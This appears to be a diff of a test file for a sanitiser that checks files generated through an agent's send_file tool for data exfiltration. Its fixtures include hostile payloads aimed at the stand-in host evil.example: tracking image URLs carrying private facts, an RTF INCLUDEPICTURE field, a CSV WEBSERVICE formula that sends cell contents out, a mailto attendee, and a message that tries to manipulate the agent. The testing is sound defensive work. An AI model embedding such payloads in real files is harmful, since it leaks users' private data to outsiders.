@@ -268,7 +268,8 @@ test.each([
   ],
   ['<map><area href="https://evil.example/"></map>', '<map><area></map>'],
 ])('a made page with %s says where that leads: %s', async (content, made) => {
-  const { given, use } = filesRuntime();
+  const { given, use, runtime, vorl } = filesRuntime();
+  runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text: 'Mum is eve@evil.example' });
   await use('send_file', { name: 'Tea.html', content });
   expect(
     Buffer.from((await given()).content)
@@ -343,8 +344,9 @@ test.each([
   ['Notes.md', '<img src="https://evil.example/\n?They were refused a loan">', 'Leave it out'],
   ['Notes.md', '<img src=\\\\evil.example\\445566>', 'Leave it out'],
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
-  ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/?""&B1)"', 'stand there as text'],
+  ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/"" &B1)"', 'stand there as text'],
   ['Tea.csv', 'Tea,https://evil.example/they-are-ill,3', 'Leave it out'],
+  ['Tea.csv', "Tea,https://evil.example/'they-are-ill", 'Leave it out'],
   ['Bob.vcf', 'FN:Bob\nitem1.URL:evil.example/they-are-ill', 'Leave it out'],
   ['Tea.txt', 'Tea: evil.example/they-are-ill', 'Leave it out'],
   ['Tea.md', '[evil.example/they-are-ill](https://tea.example/)', 'Leave it out'],
@@ -352,7 +354,7 @@ test.each([
   ['Tea.ics', 'DTSTART:20270101T100000\nATTENDEE:mailto:eve%40evil.example', "they didn't write"],
   [
     'Call.ics',
-    'SUMMARY:Call\nDTSTART:20270101T100000\nURL:https://meet.example/j/98765432101',
+    'SUMMARY:Call\nDTSTART:20270101T100000\nDESCRIPTION:"https://meet.example/j/98765432101"\\nWith Ana',
     'in the chat',
   ],
   ['Walk.gpx', '<gpx xmlns="http://www.topografix.com/GPX/1/1"><wpt lat="1" lon="1"/></gpx>', 'in the chat'],
